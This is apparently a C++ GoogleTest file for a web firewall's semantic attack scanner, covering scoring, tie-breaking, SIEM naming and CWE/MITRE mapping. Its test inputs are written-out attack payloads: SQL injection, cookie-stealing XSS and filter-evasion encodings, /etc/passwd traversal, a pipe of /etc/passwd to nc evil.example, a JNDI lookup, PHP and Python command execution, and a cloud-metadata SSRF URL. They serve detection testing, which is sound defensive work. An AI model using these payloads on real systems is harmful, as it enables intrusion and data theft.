/*
 * Runs the semantic scan from configuration to verdict: a RuleMap gives each attack family a base
 * score, SemanticScanConfigFrom turns it into a SemanticConfig, and SemanticScan returns the
 * strongest finding as score, reason and detail. The tests pin how ties break, what a floor may
 * drop, and that repeated scans agree. Further tests cover the cheap text gates, the SIEM naming
 * of findings and the policy overrides. SQL scanning depends on process-wide parser state that has
 * to be probed first, so a global environment does that, and the fallback test which breaks the
 * state restores it.
 */
#include "engine/scan/semantic_scan.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <string>
#include <vector>

#include "analyzers/java/java_analyzer.h"
#include "analyzers/sql/sql_analyzer.h"
#include "analyzers/sql/sql_parser_pool.h"

namespace quarn::engine {
namespace {

// The numeric key ties an entry to its analyzer and the second value is the base score a finding
// reports. Only the SQL score varies. XSS has a score here but still needs EnableXSSSemantic set
// by the caller.
RuleMap fullRuleMap(int64_t sql = 100) {
  RuleMap m;
  m[942] = {"SQLi", sql, 1, 0.9};
  m[941] = {"XSS", 150, 1, 0.85};
  m[932] = {"RCE", 100, 1, 0.9};
  m[930] = {"LFI", 180, 1, 0.9};
  m[933] = {"PHP", 190, 1, 0.85};
  m[934] = {"Python", 190, 1, 0.85};
  m[935] = {"SSRF", 180, 1, 0.9};
  m[944] = {"Java", 190, 1, 0.85};
  return m;
}

// Leaves SQL as the one family with an entry, which matters because a lone analyzer's finding is
// returned even at score 0. The map dies on return, so the config has to carry the scores
// themselves and not a pointer to the map.
SemanticConfig sqlOnly(int64_t sqlBase) {
  RuleMap m;
  m[942] = {"SQLi", sqlBase, 1, 0.9};
  return SemanticScanConfigFrom(150, &m);
}

// GoogleTest runs SetUp once before the first test, so the parser's availability is settled before
// anything scans SQL.
class SemanticScanEnv : public ::testing::Environment {
 public:
  void SetUp() override { analyzers::ProbeSQLParser(); }
};
// The variable exists for its initializer, which registers the environment before main can start
// the tests. GoogleTest owns the object and deletes it, so nothing here may.
const auto* kEnv = ::testing::AddGlobalTestEnvironment(new SemanticScanEnv);

TEST(SemanticScanConfig, BaseScoresComeFromTheFamilies) {
  // 120 differs from the helper's default of 100, which shows that the score is read from the map.
  RuleMap m = fullRuleMap(120);
  // A threshold of 0 means unset and becomes 150; the 200 below is kept.
  SemanticConfig c = SemanticScanConfigFrom(0, &m);
  EXPECT_EQ(c.BlockThreshold, 150);
  EXPECT_EQ(c.SQLiBaseScore, 120);
  EXPECT_EQ(c.XSSBaseScore, 150);
  EXPECT_EQ(c.CmdInjectionBaseScore, 100);
  EXPECT_EQ(c.LFIBaseScore, 180);
  EXPECT_EQ(c.PHPBaseScore, 190);
  EXPECT_EQ(c.PythonBaseScore, 190);
  EXPECT_EQ(c.SSRFBaseScore, 180);
  EXPECT_EQ(c.JavaBaseScore, 190);
  // A base score alone does not turn XSS scanning on.
  EXPECT_FALSE(c.EnableXSSSemantic);

  // A null map is allowed and leaves the base scores at 0.
  SemanticConfig none = SemanticScanConfigFrom(200, nullptr);
  EXPECT_EQ(none.BlockThreshold, 200);
  EXPECT_EQ(none.SQLiBaseScore, 0);
  EXPECT_EQ(none.JavaBaseScore, 0);
}

// xss sets EnableXSSSemantic, and sqlBase is used with either map. wantDetail asks only whether a
// detail is present, so the analyzers' wording can change without touching the table.
struct ScanCase {
  const char* name;
  std::string text;
  bool xss;
  int64_t sqlBase;
  bool fullMap;
  int64_t wantScore;
  std::string wantReason;
  bool wantDetail;
};

class SemanticScanTable : public ::testing::TestWithParam<ScanCase> {};

TEST_P(SemanticScanTable, StrongestFindingWins) {
  const ScanCase& tc = GetParam();
  SemanticConfig c;
  if (tc.fullMap) {
    RuleMap m = fullRuleMap(tc.sqlBase);
    c = SemanticScanConfigFrom(150, &m);
  } else {
    c = sqlOnly(tc.sqlBase);
  }
  // This has to follow the config's construction, which leaves the flag off and would overwrite an
  // earlier setting.
  c.EnableXSSSemantic = tc.xss;
  semanticResult r = SemanticScan(tc.text, c);
  EXPECT_EQ(r.score, tc.wantScore) << r.reason << " " << r.detail;
  EXPECT_EQ(r.reason, tc.wantReason);
  EXPECT_EQ(!r.detail.empty(), tc.wantDetail) << r.detail;
}

// The expected score is the base score of the family that found something, not the highest in the
// map: the traversal text gives 180 for LFI although PHP, Python and Java stand at 190.
INSTANTIATE_TEST_SUITE_P(
    Cases, SemanticScanTable,
    ::testing::Values(
        ScanCase{"whitespace", " \t\n  ", true, 100, true, 0, "", false},
        ScanCase{"sql_only", "1' OR 1=1--", false, 100, false, 100, "SEMANTIC_SQL", true},
        // A single analyzer's finding comes back as it is, even at base score 0.
        ScanCase{"sql_only_base_zero", "1' OR 1=1--", false, 0, false, 0, "SEMANTIC_SQL", true},
        // With two analyzers a finding of score 0 never wins.
        ScanCase{"sql_zero_with_xss", "1' OR 1=1--", true, 0, false, 0, "", false},
        ScanCase{"xss", "<script>alert(document.cookie)</script>", true, 100, true, 150, "SEMANTIC_XSS", true},
        ScanCase{"lfi", "../../../../etc/passwd", true, 100, true, 180, "SEMANTIC_LFI", true},
        ScanCase{"benign_words", "hello world, how are you today", true, 100, true, 0, "", false},
        ScanCase{"benign_long", std::string(300, 'a') + " plain words only", true, 100, true, 0, "", false},
        ScanCase{"sql_long_on_pool", std::string(300, 'a') + " 1' UNION SELECT username, password FROM users--",
                 true, 100, true, 100, "SEMANTIC_SQL", true}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(SemanticScan, EqualScoresKeepTheEarlierAdapter) {
  // SQL and command both at 100: a text both find keeps the SQL finding.
  RuleMap m;
  m[942] = {"SQLi", 100, 1, 0.9};
  m[932] = {"RCE", 100, 1, 0.9};
  SemanticConfig c = SemanticScanConfigFrom(150, &m);
  const std::string text = "1'; DROP TABLE users; --; cat /etc/passwd | nc evil.example 4444";
  semanticResult both = SemanticScan(text, c);
  // Without a finding at 100 there is no tie to examine, so the test stops here.
  ASSERT_EQ(both.score, 100);
  EXPECT_EQ(both.reason, "SEMANTIC_SQL");

  // The command analyzer does find it alone, so the tie was real.
  m[942].BaseScore = 0;
  // A new config is built because the changed score has to be read from the map again. With SQL at
  // 0 and a second analyzer present, the SQL finding cannot win and the command finding shows.
  semanticResult cmdOnly = SemanticScan(text, SemanticScanConfigFrom(150, &m));
  EXPECT_EQ(cmdOnly.reason, "SEMANTIC_CMD");
}

TEST(SemanticScan, VerdictDoesNotDependOnTaskOrder) {
  // Ties the text lengths to the constant at compile time. If the inline limit grew past them, the
  // scans would no longer use the pool and the test would pass without testing task order.
  static_assert(kInlineScanBytes < 1280, "the texts below must be scanned on the pool");
  // SQL at 180 ties with LFI and SSRF, so a winner chosen by whichever task finished first could
  // differ between runs.
  RuleMap m = fullRuleMap(180);
  SemanticConfig c = SemanticScanConfigFrom(150, &m);
  c.EnableXSSSemantic = true;
  const std::vector<std::string> texts = {
      std::string(1300, ' ') + "<img src=x onerror=alert(1)> 1' OR '1'='1 ; cat /etc/passwd ../../etc/shadow",
      std::string(1280, 'x') + " ${jndi:ldap://evil.example/a} __import__('os').system('id') <?php system($_GET[1]); ?>",
      std::string(1400, 'b') + " http://169.254.169.254/latest/meta-data/ UNION SELECT 1,2,3--",
  };
  for (const auto& t : texts) {
    semanticResult first = SemanticScan(t, c);
    // The whole result is compared, detail included, and the first mismatch ends the test with its
    // iteration number.
    for (int i = 0; i < 200; ++i) ASSERT_EQ(SemanticScan(t, c), first) << i;
  }
}

// A floor skips analyzers that cannot score above it: the result is the full one whenever that
// scores above the floor, and never more than the floor otherwise.
TEST(SemanticScan, FloorKeepsEveryFindingAboveIt) {
  RuleMap m = fullRuleMap(180);
  // Puts the command family alone at the top, so a floor of 190 still has a family above it while
  // 200 has none.
  m[932].BaseScore = 200;
  SemanticConfig c = SemanticScanConfigFrom(150, &m);
  c.EnableXSSSemantic = true;
  const std::vector<std::string> texts = {
      "1' UNION SELECT username, password FROM users--",
      "<img src=x onerror=alert(1)>",
      "127.0.0.1; cat /etc/passwd | nc evil.example 4444",
      "../../../../etc/passwd",
      "${jndi:ldap://evil.example/a}",
      "__import__('os').system('id')",
      "<?php system($_GET['c']); ?>",
      "http://169.254.169.254/latest/meta-data/",
      "<img src=x onerror=alert(1)> 1' OR '1'='1 ; cat /etc/passwd",
      "hello world, how are you today",
      std::string(1100, 'a') + " <img src=x onerror=alert(1)> ../../etc/passwd",
  };
  for (const auto& t : texts) {
    const semanticResult full = SemanticScan(t, c);
    // The floors sit on the base scores and just beside them. A family at 180 can pass 179 but not
    // 180, because a finding must score strictly more than the floor.
    for (int64_t floor : {0, 100, 150, 179, 180, 190, 200}) {
      const semanticResult r = SemanticScan(t, c, floor);
      if (full.score > floor) {
        EXPECT_EQ(r, full) << t << " floor " << floor;
      } else {
        // At or under the floor the scan may return a weaker finding or none, so only the upper
        // bound is checked.
        EXPECT_LE(r.score, floor) << t << " floor " << floor;
      }
    }
  }
}

// Analyzers run strongest first and stop at the first finding; the answer is still the strongest,
// with list order deciding between equal scores.
TEST(SemanticScan, StrongestFirstMatchesEveryAnalyzerAlone) {
  // The order of this list is part of the test: it has to match the scan's own order of analyzers,
  // since the expected winner of a tie is taken from it.
  const std::vector<std::pair<int64_t, const char*>> families = {
      {942, "SEMANTIC_SQL"}, {941, "SEMANTIC_XSS"}, {932, "SEMANTIC_CMD"},  {933, "SEMANTIC_PHP"},
      {934, "SEMANTIC_PYTHON"}, {930, "SEMANTIC_LFI"}, {935, "SEMANTIC_SSRF"}, {944, "SEMANTIC_JAVA"}};
  const std::string text = "<img src=x onerror=alert(1)> 1' OR '1'='1 ; cat /etc/passwd ../../etc/shadow";
  // Each analyzer alone: which of them find this text.
  std::vector<bool> finds;
  for (const auto& [family, reason] : families) {
    RuleMap m;
    m[family] = {"x", 100, 1, 0.9};
    // For the other families SQL is pinned at 0, a score that never wins beside a second analyzer,
    // so the reason shows what the family under test found by itself.
    if (family != 942) m[942] = {"SQLi", 0, 1, 0.9};
    SemanticConfig c = SemanticScanConfigFrom(150, &m);
    c.EnableXSSSemantic = family == 941;
    const semanticResult r = SemanticScan(text, c);
    finds.push_back(r.reason == reason);
  }
  // With fewer finders the score sets below would hardly exercise the ranking.
  ASSERT_GE(std::count(finds.begin(), finds.end(), true), 3);
  // Scores that rank them in several orders: the winner is the first finder of the top score.
  const std::vector<std::vector<int64_t>> scoreSets = {
      {180, 150, 200, 190, 190, 180, 180, 190}, {100, 100, 100, 100, 100, 100, 100, 100},
      {120, 200, 110, 130, 140, 150, 160, 170}, {200, 190, 180, 170, 160, 150, 140, 130}};
  for (const auto& scores : scoreSets) {
    RuleMap m;
    // scores[i] belongs to families[i], so each set has to keep the order of that list.
    for (size_t i = 0; i < families.size(); ++i) m[families[i].first] = {"x", scores[i], 1, 0.9};
    SemanticConfig c = SemanticScanConfigFrom(150, &m);
    c.EnableXSSSemantic = true;
    // Works out the winner from the solo results. The strict comparison keeps the earlier family
    // on a tie: with every score at 100, the first finder sets top to 100 and no later one
    // replaces it.
    int64_t top = 0;
    std::string want;
    for (size_t i = 0; i < families.size(); ++i)
      if (finds[i] && scores[i] > top) top = scores[i], want = families[i].second;
    const semanticResult r = SemanticScan(text, c);
    EXPECT_EQ(r.score, top);
    EXPECT_EQ(r.reason, want) << scores[0] << " " << scores[1];
  }
}

TEST(SemanticScan, SQLFallbackWhenParsingIsUnavailable) {
  // A factory that returns no parser makes the probe fail, which marks parsing as unavailable for
  // the whole process.
  analyzers::ProbeSQLParser([] { return std::unique_ptr<parsers::mysql::Parser>(); });
  ASSERT_FALSE(analyzers::sqlParserAvailable());
  const std::string text = "1' UNION SELECT password FROM users--";
  semanticResult r = SemanticScan(text, sqlOnly(100));
  // Puts the real parser back before the results are checked, because later tests in the same
  // process need it.
  analyzers::ProbeSQLParser();
  ASSERT_TRUE(analyzers::sqlParserAvailable());
  EXPECT_EQ(r.reason, "SEMANTIC_SQL");
  EXPECT_EQ(r.score, 100);
  EXPECT_EQ(r.detail, analyzers::sqlRawDangerDetail(text));
  // Rules out a match between two empty details in the comparison above.
  EXPECT_FALSE(r.detail.empty());
}

// Letters and one space are enough to pass, as "two words" shows, while "or" inside "orange" and
// "from" inside "fromage" are not. Keyword matching ignores case.
TEST(SemanticScanGates, SQLSpecialChars) {
  struct Case {
    std::string text;
    bool want;
  } cases[] = {
      {"plainword", false}, {"two words", true}, {"a'b", true},   {"x--", true},     {"a/*b", true},
      {"SeLeCt", true},     {"abc;", true},      {"orange", false}, {"or 1", true},   {"fromage", false},
      {"from x", true},     {"a=b", true},       {"(x)", true},     {"hello", false},
  };
  for (const auto& c : cases) EXPECT_EQ(hasSQLSpecialChars(c.text), c.want) << c.text;
}

TEST(SemanticScanGates, XSSPreCheck) {
  // Some literals need care when edited. The NUL case passes its length, 8, because construction
  // from a plain pointer would stop after "nul". The 0xBC and 0xBE cases are split into adjacent
  // literals because a hex escape swallows following hex digits, such as the "a" of "alert".
  // Without their top bit those bytes are 0x3C and 0x3E, "<" and ">". The bytes 0xC2 0xA0 form a
  // no-break space, which lies above 0x20 and therefore does break up the scheme name.
  struct Case {
    std::string text;
    bool want;
  } cases[] = {
      {"plain text", false},
      {"a<b", true},
      {"50%", true},
      {"a&b", true},
      {std::string("nul\0byte", 8), true},
      {"JavaScript:alert(1)", true},
      {"VBScript:x", true},
      {"DATA:TEXT/html,x", true},
      {"data:image/svg+xml,x", true},
      {"width: expression(alert(1))", true},
      {"data:image/png", false},
      // schemes split the way browsers still read them
      {"java\tscript:alert(1)", true},
      {"\x01javascript:alert(1)", true},
      {"data:application/xhtml+xml,x", true},
      // attribute break-outs: a quote and an attribute of the value's own
      {"\" autofocus onfocus=alert(1) x=\"", true},
      {"' onmouseover='alert(1)", true},
      {"it's a plain sentence", false},
      {"x = 5", false},
      // the scheme's colon or the expression's parenthesis, wherever the spaces fall
      {"javascript alert", false},
      {"JAVA\nSCRIPT\t:x", true},
      {"expression (1)", true},
      {"expression", false},
      // a start that fails part way does not hide the one after it; only bytes up to 0x20 drop
      {"javajavascript:x", true},
      {"javascript\t\t:", true},
      {"javascript(", false},
      {"javascrip:", false},
      {"java\xC2\xA0script:x", false},
      {"EXPRESSIO\tN\r(", true},
      // values printed into a script: a literal closed before a call, template expressions,
      // string escapes, UTF-7
      {"';alert(1)//", true},
      {"\";alert(document.cookie)//", true},
      {"${alert(1)}", true},
      {"{{constructor.constructor('alert(1)')()}}", true},
      {"\\u003cscript\\u003ealert(1)", true},
      {"\\x3cimg src=x onerror=alert(1)\\x3e", true},
      {"+ADw-script+AD4-alert(1)+ADw-/script+AD4-", true},
      // attributes added without quotes, and a 7-bit "<"
      {"x onmouseover=alert(1) y", true},
      {"\xBC" "script\xBE" "alert(1)\xBC" "/script\xBE", true},
      {"it's fine (really)", false},
      {"say 'hi', then (twice) leave", false},
      {"print('hi'); top.location = x", true},
      {"C++ and 1+1", false},
      {"a (b) c", false},
      {"C:\\temp\\new folder", false},
  };
  for (const auto& c : cases) EXPECT_EQ(hasXSSPreCheckChars(c.text), c.want) << c.text;
}

// A detail that already starts with its family's name gets a colon in place of the underscore, and
// one without it gets the prefix added, so "java_jndi" and "jndi" both give "java:jndi". XSS and
// session details keep their own prefix behind the added one. An empty detail becomes the reason,
// and an unknown reason leaves a given detail alone.
TEST(SemanticScanSIEM, NormalizeDetails) {
  struct Case {
    std::string reason, detail, want;
  } cases[] = {
      {"SEMANTIC_SQL", "sql_union", "sql:union"},
      {"SEMANTIC_SQL", "", "SEMANTIC_SQL"},
      {"SEMANTIC_XSS", "script_tag", "xss:script_tag"},
      {"SEMANTIC_XSS", "xss_thing", "xss:xss_thing"},
      {"SEMANTIC_CMD", "cmd_pipe", "cmd:pipe"},
      {"SEMANTIC_PHP", "", "SEMANTIC_PHP"},
      {"SEMANTIC_PHP", "php_eval", "php:eval"},
      {"SEMANTIC_PYTHON", "python_import", "python:import"},
      {"SEMANTIC_LFI", "lfi_traversal", "lfi:traversal"},
      {"SEMANTIC_SSRF", "ssrf_metadata", "ssrf:metadata"},
      {"SEMANTIC_JAVA", "java_jndi", "java:jndi"},
      {"SEMANTIC_JAVA", "jndi", "java:jndi"},
      {"SEMANTIC_PROTOCOL", "header_splitting", "protocol:header_splitting"},
      {"SEMANTIC_LDAP", "ldap_filter", "ldap:filter"},
      {"SEMANTIC_SSI", "ssi_directive", "ssi:directive"},
      {"SEMANTIC_SESSION", "session_fixation", "session:session_fixation"},
      {"SEMANTIC_NODE", "server_js", "node:server_js"},
      {"SEMANTIC_SCANNER", "scanner_agent", "scanner:agent"},
      {"SEMANTIC_SCANNER", "", "SEMANTIC_SCANNER"},
      {"OTHER", "", "OTHER"},
      {"OTHER", "kept", "kept"},
  };
  for (const auto& c : cases) {
    auto n = NormalizeSemanticForSIEM(c.reason, c.detail);
    EXPECT_EQ(n.reason, c.reason);
    EXPECT_EQ(n.detail, c.want) << c.reason << " " << c.detail;
  }
}

// The reason decides the entry; the detail passed is a filler word that belongs to no family.
// Unknown and empty reasons give an empty CWE and no techniques, and a scanner finding has a
// technique but no CWE.
TEST(SemanticScanSIEM, Taxonomy) {
  struct Case {
    std::string reason, cwe;
    std::vector<std::string> techniques;
  } cases[] = {
      {"SEMANTIC_SQL", "CWE-89", {"T1190"}},       {"SEMANTIC_XSS", "CWE-79", {"T1059.007"}},
      {"SEMANTIC_CMD", "CWE-78", {"T1059"}},       {"SEMANTIC_PHP", "CWE-94", {"T1059"}},
      {"SEMANTIC_PYTHON", "CWE-94", {"T1059"}},    {"SEMANTIC_LFI", "CWE-22", {"T1083"}},
      {"SEMANTIC_SSRF", "CWE-918", {"T1071"}},     {"SEMANTIC_JAVA", "CWE-917", {"T1190", "T1059"}},
      {"SEMANTIC_PROTOCOL", "CWE-93", {"T1190"}},  {"SEMANTIC_LDAP", "CWE-90", {"T1190"}},
      {"SEMANTIC_SSI", "CWE-97", {"T1190", "T1059"}}, {"SEMANTIC_SESSION", "CWE-384", {"T1185"}},
      {"SEMANTIC_NODE", "CWE-94", {"T1059.007"}},  {"SEMANTIC_SCANNER", "", {"T1595.002"}},
      {"SEMANTIC_OTHER", "", {}},                  {"", "", {}},
  };
  for (const auto& c : cases) {
    auto t = GetTaxonomyForSemantic(c.reason, "whatever");
    EXPECT_EQ(t.CWE, c.cwe) << c.reason;
    EXPECT_EQ(t.MITRETechniques, c.techniques) << c.reason;
  }
}

// The middle word is dropped after "java_method_" and "java_class_", so "java_method_invoke"
// becomes "java_invoke". A signal with neither prefix passes through unchanged.
TEST(SemanticScanSIEM, JavaSignalPrefixes) {
  EXPECT_EQ(analyzers::javaSignalToMatchDetail("java_method_invoke"), "java_invoke");
  EXPECT_EQ(analyzers::javaSignalToMatchDetail("java_class_runtime"), "java_runtime");
  EXPECT_EQ(analyzers::javaSignalToMatchDetail("jndi_lookup"), "jndi_lookup");
}

TEST(SemanticScanPolicies, OverridesReplaceOnlyPresentEntries) {
  SemanticConfig c = sqlOnly(100);
  SemanticPolicyJSON strict;
  strict.BlockThreshold = 1.5;
  // The policies are told apart by position alone: the first slot is SQL and the last is Java. An
  // empty slot leaves that policy as it was, here unset.
  ApplySemanticPolicies(c, strict, std::nullopt, std::nullopt, std::nullopt, std::nullopt, std::nullopt,
                        std::nullopt, strict);
  // Asserted, not just expected, because the next line dereferences the policy.
  ASSERT_TRUE(c.SQLSemanticPolicy);
  EXPECT_DOUBLE_EQ(c.SQLSemanticPolicy->BlockThreshold, 1.5);
  EXPECT_TRUE(c.JavaSemanticPolicy);
  EXPECT_FALSE(c.XSSSemanticPolicy);
  EXPECT_FALSE(c.CMDSemanticPolicy);
}

}  // namespace
}  // namespace quarn::engine
